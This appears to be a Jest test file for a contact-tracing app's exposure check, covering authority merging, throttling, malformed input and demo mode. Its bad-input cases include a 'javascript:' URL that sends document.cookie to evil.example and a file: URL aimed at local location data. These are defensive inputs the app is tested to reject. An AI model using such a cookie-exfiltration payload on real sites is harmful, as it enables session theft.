@@ -1,0 +1,503 @@
+import AsyncStorage from '@react-native-async-storage/async-storage';
+import { spawn, type ChildProcess } from 'child_process';
+import path from 'path';
+
+import {
+  AUTHORITY_NEWS,
+  AUTHORITY_SOURCE_SETTINGS,
+  CROSSED_PATHS,
+  DEBUG_MODE,
+  LAST_CHECKED,
+  LOCATION_DATA,
+} from '../core/constants';
+import { demoTrailOfLastHours } from '../location/demoTrail';
+import { keyValueStore } from '../platform/store';
+import { startTestServer, unusedAddress, withNodeFetch, type TestServer } from '../test/httpServer';
+import { checkIntersect, disableDebugMode, enableDebugMode } from './checkIntersect';
+
+jest.mock('../platform/http', () => jest.requireActual('../platform/http.web'));
+jest.mock('../platform/notifications', () => ({
+  showNotification: jest.fn(async () => undefined),
+  cancelNotification: jest.fn(async () => undefined),
+}));
+const mockSettings: { downloadTimeoutMs?: number } = {};
+jest.mock('../platform/config', () => {
+  const actual = jest.requireActual('../platform/config');
+  return { ...actual, getSettings: () => ({ ...actual.getSettings(), ...mockSettings }) };
+});
+
+const { showNotification } = jest.requireMock('../platform/notifications') as {
+  showNotification: jest.Mock;
+};
+
+withNodeFetch();
+
+const MINUTE = 60000;
+const HOUR = 60 * MINUTE;
+// Only the clock is fixed; the servers and time-outs need real timers.
+const NOW = new Date(2026, 11, 22, 15, 0, 0).getTime();
+const REAL_TIMERS = [
+  'setTimeout',
+  'clearTimeout',
+  'setInterval',
+  'clearInterval',
+  'setImmediate',
+  'clearImmediate',
+  'nextTick',
+  'queueMicrotask',
+  'hrtime',
+  'performance',
+] as const;
+
+// Places a few hundred metres apart, so only exact matches count.
+const A = { latitude: 18.5, longitude: -72.3 };
+const B = { latitude: 18.51, longitude: -72.3 };
+const C = { latitude: 18.52, longitude: -72.3 };
+const D = { latitude: 18.53, longitude: -72.3 };
+const at = (place: { latitude: number; longitude: number }, time: number) => ({ ...place, time });
+
+const DAY0 = new Date(2026, 11, 22, 11, 0).getTime();
+const DAY3 = new Date(2026, 11, 19, 12, 0).getTime();
+const LOG = [
+  at(A, DAY3),
+  at(B, DAY3 + 7 * MINUTE),
+  at(D, DAY3 + 30 * MINUTE),
+  at(C, DAY0),
+  at(D, DAY0 + 5 * MINUTE),
+];
+// The second local point of day 3 (5 min credit, next point 23 min later).
+const FIRST = {
+  authority_name: 'First',
+  info_website: 'https://first.example/news',
+  concern_points: [at(B, DAY3 - HOUR)],
+};
+// The first local point of day 3 (7 min credit, to the next point).
+const SECOND = {
+  authority_name: 'Second',
+  info_website: 'https://second.example/news',
+  concern_points: [
+    { time: String(DAY3 - 2 * HOUR), latitude: String(A.latitude), longitude: String(A.longitude) },
+  ],
+};
+const THIRD = {
+  authority_name: 'Third',
+  info_website: 'https://third.example/news',
+  concern_points: [],
+};
+const NO_EXPOSURE = [-1, -1, -1, -1, -1, -1, -1, -1, -1, -1, -1, -1, -1, -1];
+const binsWith = (values: Record<number, number>) => NO_EXPOSURE.map((v, day) => values[day] ?? v);
+
+let server: TestServer;
+let logs: jest.SpyInstance;
+let errors: jest.SpyInstance;
+
+beforeAll(async () => {
+  server = await startTestServer({
+    '/first.json': { body: JSON.stringify(FIRST) },
+    '/second.json': { body: JSON.stringify(SECOND) },
+    '/third.json': { body: JSON.stringify(THIRD) },
+  });
+});
+afterAll(() => server.close());
+
+beforeEach(async () => {
+  jest.useFakeTimers({ now: NOW, doNotFake: [...REAL_TIMERS] });
+  await AsyncStorage.clear();
+  jest.restoreAllMocks();
+  showNotification.mockClear();
+  delete mockSettings.downloadTimeoutMs;
+  logs = jest.spyOn(console, 'log').mockImplementation(() => {});
+  errors = jest.spyOn(console, 'error').mockImplementation(() => {});
+  await AsyncStorage.setItem(LOCATION_DATA, JSON.stringify(LOG));
+});
+afterEach(() => jest.useRealTimers());
+
+async function subscribe(...urls: string[]): Promise<void> {
+  await AsyncStorage.setItem(
+    AUTHORITY_SOURCE_SETTINGS,
+    JSON.stringify(urls.map((url) => ({ key: url, url }))),
+  );
+}
+
+async function stored(key: string): Promise<unknown> {
+  const text = await AsyncStorage.getItem(key);
+  return text === null ? null : JSON.parse(text);
+}
+
+const authorityErrors = () =>
+  errors.mock.calls.filter((call) => call[0] === '[authority] fetch/parse error :');
+const logged = (text: string) => logs.mock.calls.some((call) => call[0] === text);
+
+describe('a run', () => {
+  test('merges two authorities day by day, stores news, bins and time, and notifies once', async () => {
+    await subscribe(server.url('/first.json'), server.url('/second.json'));
+    const bins = await checkIntersect();
+    const expected = binsWith({ 0: 0, 3: 300000 + 420000 });
+    expect(bins).toEqual(expected);
+    expect(await stored(CROSSED_PATHS)).toEqual(expected);
+    expect(await stored(AUTHORITY_NEWS)).toEqual([
+      { name: 'First', news_url: 'https://first.example/news' },
+      { name: 'Second', news_url: 'https://second.example/news' },
+    ]);
+    expect(await AsyncStorage.getItem(LAST_CHECKED)).toBe(String(NOW));
+    expect(showNotification).toHaveBeenCalledTimes(1);
+    expect(showNotification).toHaveBeenCalledWith({
+      title: 'You may be at risk',
+      message: 'You have crossed paths with a COVID-19 patient',
+    });
+    expect(logs).toHaveBeenCalledWith('Intersect tick entering on', 'iOS');
+    expect(logs).toHaveBeenCalledWith('[intersect] completed: ', expected);
+    expect(errors).not.toHaveBeenCalled();
+  });
+
+  test('the second of three unreachable: the first and third count, the second has no news', async () => {
+    await subscribe(
+      server.url('/first.json'),
+      await unusedAddress('/second.json'),
+      server.url('/third.json'),
+    );
+    expect(await checkIntersect()).toEqual(binsWith({ 0: 0, 3: 300000 }));
+    expect(await stored(AUTHORITY_NEWS)).toEqual([
+      { name: 'First', news_url: 'https://first.example/news' },
+      { name: 'Third', news_url: 'https://third.example/news' },
+    ]);
+    expect(authorityErrors()).toHaveLength(1);
+    expect(logs).toHaveBeenCalledWith('[intersect] completed: ', expect.any(Array));
+  });
+
+  test('a document without concern_points or authority_name: its news is stored, days with data become 0', async () => {
+    server.set({
+      '/bare.json': { body: JSON.stringify({ info_website: 'https://bare.example/' }) },
+    });
+    await subscribe(server.url('/bare.json'));
+    expect(await checkIntersect()).toEqual(binsWith({ 0: 0, 3: 0 }));
+    expect(await stored(AUTHORITY_NEWS)).toEqual([{ news_url: 'https://bare.example/' }]);
+    expect(showNotification).not.toHaveBeenCalled();
+  });
+
+  test('offline: the run completes with no data known, replacing an earlier exposure', async () => {
+    await AsyncStorage.setItem(CROSSED_PATHS, JSON.stringify(binsWith({ 2: 300000 })));
+    await AsyncStorage.setItem(AUTHORITY_NEWS, JSON.stringify([{ name: 'Old' }]));
+    await subscribe(await unusedAddress('/a.json'), await unusedAddress('/b.json'));
+    expect(await checkIntersect()).toEqual(NO_EXPOSURE);
+    expect(await stored(CROSSED_PATHS)).toEqual(NO_EXPOSURE);
+    expect(await stored(AUTHORITY_NEWS)).toEqual([]);
+    expect(await AsyncStorage.getItem(LAST_CHECKED)).toBe(String(NOW));
+    expect(authorityErrors()).toHaveLength(2);
+    expect(showNotification).not.toHaveBeenCalled();
+  });
+
+  test('no subscription: 14 values -1 and no news, whatever the log holds', async () => {
+    expect(await checkIntersect()).toEqual(NO_EXPOSURE);
+    expect(await stored(AUTHORITY_NEWS)).toEqual([]);
+  });
+
+  test('the at-risk notice comes once per completed run, also when the last run notified', async () => {
+    await subscribe(server.url('/first.json'));
+    await checkIntersect();
+    await AsyncStorage.setItem(LAST_CHECKED, '0');
+    await checkIntersect();
+    expect(showNotification).toHaveBeenCalledTimes(2);
+  });
+
+  test('a hanging authority is given up at the time-out setting and the run goes on', async () => {
+    mockSettings.downloadTimeoutMs = 300;
+    server.set({ '/hang.json': () => undefined });
+    await subscribe(server.url('/hang.json'), server.url('/first.json'));
+    expect(await checkIntersect()).toEqual(binsWith({ 0: 0, 3: 300000 }));
+    expect(authorityErrors()).toHaveLength(1);
+    expect(String(authorityErrors()[0][1])).toMatch(/timed out after 300 ms/);
+  });
+});
+
+describe('the throttle', () => {
+  test.each([
+    ['absent', null, true],
+    ['"0"', '0', true],
+    ['not a number', 'soon', true],
+    ['5 h 59 min ago', String(NOW - 5 * HOUR - 59 * MINUTE), false],
+    ['6 h less 1 ms ago', String(NOW - 6 * HOUR + 1), false],
+    ['exactly 6 h ago', String(NOW - 6 * HOUR), true],
+    // A finishing time after now is no real one (the clock was set back).
+    ['in the future', String(NOW + 3 * 24 * HOUR), true],
+  ])('LAST_CHECKED %s: run %s', async (_name, lastChecked, runs) => {
+    if (lastChecked !== null) await AsyncStorage.setItem(LAST_CHECKED, lastChecked);
+    await AsyncStorage.setItem(CROSSED_PATHS, '"before"');
+    await subscribe(server.url('/first.json'));
+    const requestsBefore = server.requests.length;
+    const result = await checkIntersect();
+    if (runs) {
+      expect(result).toEqual(binsWith({ 0: 0, 3: 300000 }));
+      expect(await AsyncStorage.getItem(LAST_CHECKED)).toBe(String(NOW));
+      expect(logged('[intersect] skipped')).toBe(false);
+    } else {
+      expect(result).toBeNull();
+      expect(await AsyncStorage.getItem(CROSSED_PATHS)).toBe('"before"');
+      expect(await AsyncStorage.getItem(AUTHORITY_NEWS)).toBeNull();
+      expect(await AsyncStorage.getItem(LAST_CHECKED)).toBe(lastChecked);
+      expect(logged('[intersect] skipped')).toBe(true);
+      expect(server.requests.length).toBe(requestsBefore);
+    }
+  });
+});
+
+describe('a run that breaks off stores nothing', () => {
+  test.each([
+    ['a log that is not JSON', LOCATION_DATA, '[{"time":'],
+    ['a log that is not a list of records', LOCATION_DATA, '[1,2]'],
+    ['subscriptions that are not JSON', AUTHORITY_SOURCE_SETTINGS, '[{"url":'],
+    [
+      'subscriptions that are not a list',
+      AUTHORITY_SOURCE_SETTINGS,
+      '{"url":"https://x.example/"}',
+    ],
+  ])('%s', async (_name, key, text) => {
+    await subscribe(server.url('/first.json'));
+    await AsyncStorage.setItem(key, text);
+    await AsyncStorage.setItem(LAST_CHECKED, '0');
+    expect(await checkIntersect()).toBeNull();
+    expect(await AsyncStorage.getItem(CROSSED_PATHS)).toBeNull();
+    expect(await AsyncStorage.getItem(AUTHORITY_NEWS)).toBeNull();
+    expect(await AsyncStorage.getItem(LAST_CHECKED)).toBe('0');
+    expect(logs.mock.calls.some((call) => String(call[0]).startsWith('[intersect] '))).toBe(false);
+    expect(errors).toHaveBeenCalledWith(
+      '[intersect] run broken off, nothing stored:',
+      expect.any(Error),
+    );
+  });
+
+  test.each([LOCATION_DATA, AUTHORITY_SOURCE_SETTINGS])(
+    'a failed store read of %s is not taken for an empty value',
+    async (key) => {
+      await subscribe(server.url('/first.json'));
+      await AsyncStorage.setItem(CROSSED_PATHS, JSON.stringify(binsWith({ 2: 300000 })));
+      const read = keyValueStore.getItem.bind(keyValueStore);
+      jest.spyOn(keyValueStore, 'getItem').mockImplementation(async (k) => {
+        if (k === key) throw new Error('disk busy');
+        return read(k);
+      });
+      expect(await checkIntersect()).toBeNull();
+      expect(await stored(CROSSED_PATHS)).toEqual(binsWith({ 2: 300000 }));
+      expect(await AsyncStorage.getItem(LAST_CHECKED)).toBeNull();
+    },
+  );
+});
+
+describe('bad authority input ends in a console error and an unbroken run', () => {
+  // Valid, but matches nothing in the log.
+  const point = at({ latitude: 18.6, longitude: -72.3 }, DAY0 - HOUR);
+  test.each<[string, string | (() => Promise<string>), RegExp]>([
+    [
+      'a body that is not JSON',
+      '<html><body>Service Unavailable</body></html>',
+      /fetch\/parse error/,
+    ],
+    [
+      'JSON with NaN',
+      '{"concern_points":[{"time":NaN,"latitude":1,"longitude":2}]}',
+      /fetch\/parse error/,
+    ],
+    ['a JSON list', '[1,2,3]', /fetch\/parse error/],
+    ['a JSON text', '"points"', /fetch\/parse error/],
+    ['JSON null', 'null', /fetch\/parse error/],
+    ['concern_points that is an object', '{"concern_points":{"time":1}}', /fetch\/parse error/],
+    ['concern_points that is a text', '{"concern_points":"none"}', /fetch\/parse error/],
+    ['a null point', JSON.stringify({ concern_points: [point, null] }), /fetch\/parse error/],
+    ['a number for a point', JSON.stringify({ concern_points: [point, 7] }), /fetch\/parse error/],
+    [
+      'points with words for numbers',
+      JSON.stringify({
+        concern_points: [point, { time: 'yesterday', latitude: 'north', longitude: '-' }],
+      }),
+      /1 of 2 points of concern/,
+    ],
+    [
+      'points with "NaN" texts and nulls',
+      JSON.stringify({
+        concern_points: [
+          point,
+          { time: 'NaN', latitude: null, longitude: 1 },
+          { time: 1, latitude: 1 },
+        ],
+      }),
+      /2 of 3 points of concern/,
+    ],
+    [
+      'points with nested objects',
+      JSON.stringify({
+        concern_points: [
+          point,
+          { time: { $date: DAY0 }, latitude: [C.latitude], longitude: { v: 1 } },
+        ],
+      }),
+      /1 of 2 points of concern/,
+    ],
+    [
+      'a 1,000,000-point document',
+      JSON.stringify({ concern_points: new Array(1_000_000).fill(point) }),
+      /more than 33554432 bytes/,
+    ],
+    [
+      'a javascript: address',
+      async () => 'javascript:fetch("https://evil.example/"+document.cookie)',
+      /not javascript:/,
+    ],
+    [
+      'a file: address',
+      async () => 'file:///data/data/org.veltra.covid/files/LOCATION_DATA',
+      /not file:/,
+    ],
+  ])('%s', async (_name, body, message) => {
+    let url: string;
+    if (typeof body === 'string') {
+      server.set({ '/bad.json': { body } });
+      url = server.url('/bad.json');
+    } else {
+      url = await body();
+    }
+    await subscribe(url, server.url('/first.json'));
+    expect(await checkIntersect()).toEqual(binsWith({ 0: 0, 3: 300000 }));
+    expect(await stored(AUTHORITY_NEWS)).toEqual(
+      expect.arrayContaining([{ name: 'First', news_url: 'https://first.example/news' }]),
+    );
+    expect(await AsyncStorage.getItem(LAST_CHECKED)).toBe(String(NOW));
+    const lines = errors.mock.calls.map((call) => call.map(String).join(' ')).join('\n');
+    expect(lines).toMatch(message);
+  });
+
+  test('the valid points of a partly broken document still count', async () => {
+    server.set({
+      '/partly.json': {
+        body: JSON.stringify({
+          concern_points: [{ time: 'soon' }, at(B, DAY3 - HOUR), { latitude: 1 }],
+        }),
+      },
+    });
+    await subscribe(server.url('/partly.json'));
+    expect(await checkIntersect()).toEqual(binsWith({ 0: 0, 3: 300000 }));
+  });
+
+  test('a subscription without an address, or not a record, is an authority error', async () => {
+    await AsyncStorage.setItem(
+      AUTHORITY_SOURCE_SETTINGS,
+      JSON.stringify([
+        'https://x.example/',
+        { key: 'no url' },
+        { key: 'ok', url: server.url('/first.json') },
+      ]),
+    );
+    expect(await checkIntersect()).toEqual(binsWith({ 0: 0, 3: 300000 }));
+    expect(authorityErrors()).toHaveLength(2);
+  });
+
+  test('news members that are not texts, or pages that are not web pages, are left out', async () => {
+    server.set({
+      '/odd-news.json': {
+        body: JSON.stringify({ authority_name: { en: 'X' }, info_website: 'javascript:alert(1)' }),
+      },
+    });
+    await subscribe(server.url('/odd-news.json'));
+    await checkIntersect();
+    expect(await stored(AUTHORITY_NEWS)).toEqual([{}]);
+    expect(errors).toHaveBeenCalledTimes(2);
+  });
+});
+
+describe('demo mode', () => {
+  test.each([
+    // 50 r - 20 rounded down, at least 0, in whole minutes; a 0 becomes -1 when a second draw is below 0.3.
+    [[0.99], 29 * MINUTE],
+    [[0.42], 1 * MINUTE],
+    [[0.41, 0.5], 0],
+    [[0.1, 0.29], -1],
+    [[0.0, 0.3], 0],
+  ])('draws %p give %p', async (draws, value) => {
+    const random = jest.spyOn(Math, 'random');
+    for (let day = 0; day < 14; day++) for (const r of draws) random.mockReturnValueOnce(r);
+    await enableDebugMode();
+    const bins = new Array(14).fill(value);
+    expect(await stored(CROSSED_PATHS)).toEqual(bins);
+    expect(await AsyncStorage.getItem(DEBUG_MODE)).toBe('true');
+    expect(logs).toHaveBeenCalledWith(JSON.stringify(bins));
+  });
+
+  test('switching on starts no run, keeps LAST_CHECKED and notifies nobody', async () => {
+    await AsyncStorage.setItem(LAST_CHECKED, '12345');
+    await subscribe(server.url('/first.json'));
+    const before = server.requests.length;
+    await enableDebugMode();
+    const bins = (await stored(CROSSED_PATHS)) as number[];
+    expect(bins).toHaveLength(14);
+    expect(bins.every((v) => v === -1 || (v % MINUTE === 0 && v >= 0 && v <= 29 * MINUTE))).toBe(
+      true,
+    );
+    expect(server.requests.length).toBe(before);
+    expect(await AsyncStorage.getItem(LAST_CHECKED)).toBe('12345');
+    expect(showNotification).not.toHaveBeenCalled();
+  });
+
+  test('off within 6 hours of the last run: 14 zeros stay, the run is skipped', async () => {
+    await AsyncStorage.setItem(LAST_CHECKED, String(NOW - HOUR));
+    await subscribe(server.url('/first.json'));
+    await enableDebugMode();
+    expect(await disableDebugMode()).toBeNull();
+    expect(await stored(CROSSED_PATHS)).toEqual(new Array(14).fill(0));
+    expect(await AsyncStorage.getItem(DEBUG_MODE)).toBe('false');
+    expect(logged('[intersect] skipped')).toBe(true);
+  });
+
+  test('off with the throttle clear: the run replaces the zeros with real bins', async () => {
+    await subscribe(server.url('/first.json'));
+    await enableDebugMode();
+    await disableDebugMode();
+    expect(await stored(CROSSED_PATHS)).toEqual(binsWith({ 0: 0, 3: 300000 }));
+  });
+});
+
+describe('against the demo authority server', () => {
+  let demo: ChildProcess;
+  let origin: string;
+
+  beforeAll(async () => {
+    const script = path.join(__dirname, '..', '..', 'scripts', 'demo-server.mjs');
+    demo = spawn(process.execPath, [script, '--port', '0'], {
+      stdio: ['ignore', 'pipe', 'inherit'],
+    });
+    origin = await new Promise<string>((resolve, reject) => {
+      demo.once('error', reject);
+      demo.stdout!.on('data', (chunk: Buffer) => {
+        const found = /(http:\/\/127\.0\.0\.1:\d+)/.exec(chunk.toString());
+        if (found) resolve(found[1]);
+      });
+    });
+  });
+  afterAll(() => {
+    demo.kill();
+  });
+
+  test('walking the demo trail for the last hours is an exposure; the other authorities add none', async () => {
+    jest.useRealTimers();
+    await AsyncStorage.setItem(LOCATION_DATA, JSON.stringify(demoTrailOfLastHours(Date.now(), 6)));
+    await subscribe(
+      `${origin}/authorities/demo-trail.json`,
+      `${origin}/authorities/demo-city.json`,
+      `${origin}/authorities/demo-region.json`,
+    );
+    const bins = (await checkIntersect()) as number[];
+    expect(bins.some((v) => v > 0)).toBe(true);
+    expect(await stored(AUTHORITY_NEWS)).toEqual([
+      { name: 'Veltra Demo Health Authority', news_url: `${origin}/news/demo-trail/` },
+      { name: 'Veltra Demo City Health Department', news_url: `${origin}/news/demo-city/` },
+      { name: 'Veltra Demo Northern Region', news_url: `${origin}/news/demo-region/` },
+    ]);
+    expect(showNotification).toHaveBeenCalledTimes(1);
+
+    // Only the trail's authority accounts for it.
+    await AsyncStorage.setItem(LAST_CHECKED, '0');
+    await subscribe(
+      `${origin}/authorities/demo-city.json`,
+      `${origin}/authorities/demo-region.json`,
+    );
+    expect(((await checkIntersect()) as number[]).some((v) => v > 0)).toBe(false);
+  });
+});
